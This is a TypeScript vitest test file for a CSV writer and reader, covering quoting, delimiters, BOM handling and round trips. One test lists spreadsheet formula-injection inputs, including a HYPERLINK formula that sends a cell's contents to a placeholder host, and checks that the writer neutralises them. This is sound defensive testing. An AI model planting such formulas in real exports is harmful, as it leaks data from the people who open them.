import { expect, test } from 'vitest'
import { type CsvOptions, readCsv, toCsv } from './csv'

const loop: Record<string, unknown> = {}
loop.self = loop

const bare = { includeBom: false, includeSepLine: false }

test.each<[what: string, rows: unknown[], options: CsvOptions, text: string]>([
  ['a plain file', [{ a: 1, b: 'x;y' }], {}, '\u{FEFF}sep=;\na;b\n1;"x;y"'],
  ['no rows', [], { columns: ['a', 'b'] }, '\u{FEFF}sep=;\na;b\n'],
  ['rows with different keys', [{ a: 1 }, { b: 2 }], bare, 'a;b\n1;\n;2'],
  [
    'named columns',
    [{ id: 7, name: 'Pan' }, null, ['x']],
    { ...bare, columns: [{ key: 'name', label: 'Nombre' }, { key: 'id' }, false] },
    'Nombre;id\nPan;7\n;\n;',
  ],
  ['quotes', [{ a: 'Pan "dulce"' }], bare, 'a\n"Pan ""dulce"""'],
  ['line ends', [{ a: 'uno\r\ndos\rtres' }], bare, 'a\n"uno\ndos\ntres"'],
  ['another delimiter', [{ a: 'x;y', b: 'x,y' }], { ...bare, delimiter: ',' }, 'a,b\nx;y,"x,y"'],
  [
    'other values',
    [{ a: true, b: 1234.5, c: undefined, d: new Date('2024-05-01T10:00:00Z'), e: { k: 1 } }],
    bare,
    'a;b;c;d;e\ntrue;1234.5;;2024-05-01T10:00:00.000Z;"{""k"":1}"',
  ],
  [
    'values without a text',
    [{ a: new Date('x'), b: loop }],
    bare,
    'a;b\nInvalid Date;[object Object]',
  ],
])('%s', (_, rows, options, text) => {
  expect(toCsv(rows, options)).toBe(text)
})

test('reads back what it wrote', () => {
  const rows = [{ 'Precio, USD': '1,5', nota: 'Pan "dulce"; dos\nlíneas', fin: '' }]
  expect(readCsv(toCsv(rows))).toEqual([Object.keys(rows[0]!), Object.values(rows[0]!)])
})

test.each([
  '=HYPERLINK("https://x.test/?"&A1;"Ver")',
  '@SUM(A1)',
  '+A1',
  '-2+3',
  '- Pan\n- Queso',
  '\t=1',
  '\n=1',
  "'=1",
])('%j opens as text, and reads back', (text) => {
  const file = toCsv([{ text }], { ...bare, delimiter: '|' })
  expect(file).toMatch(/^text\n"?'/)
  expect(readCsv(file)).toEqual([['text'], [text]])
})

test.each(['-1.234,50', '-3.5e-7', '+3 %', '+58 (412) 555-1234', '-', "'s-Hertogenbosch", "'-5"])(
  '%j stays as it is',
  (text) => {
    expect(toCsv([{ text }], bare)).toBe(`text\n${text}`)
    expect(readCsv(`text\n${text}`)).toEqual([['text'], [text]])
  },
)

test.each<[what: string, text: string, rows: string, delimiter?: string]>([
  ['commas, by the header', 'a,b\r\n1;2,3\r\n', 'a¦b / 1;2¦3'],
  ['semicolons, whatever the rows hold', 'a;b\r1,5;2', 'a¦b / 1,5¦2'],
  ['a delimiter that the file names', 'sep=|\na|b,c', 'a¦b,c', ','],
  ['a "sep=" that names none', 'sep=\na;b', 'a¦b'],
  ['a given delimiter', 'a\n1;2,3', 'a / 1;2¦3', ','],
  ['blank lines and empty cells', '\n a;b\n\n  \n;\n', 'a¦b / ¦'],
  ['blanks around quotes', 'a; "x;y" ;b', 'a¦x;y¦b'],
  ['inches', 'Tubo 1/2";3\nCodo 1";4', 'Tubo 1/2"¦3 / Codo 1"¦4'],
  ['a quote that is never closed', 'a;"b\nc;d', 'a¦"b / c¦d'],
  ['nothing', '\u{FEFF}', ''],
])('reads %s', (_, text, rows, delimiter) => {
  const read = readCsv(text, delimiter).map((cells) => cells.join('¦'))
  expect(read.join(' / ')).toBe(rows)
})
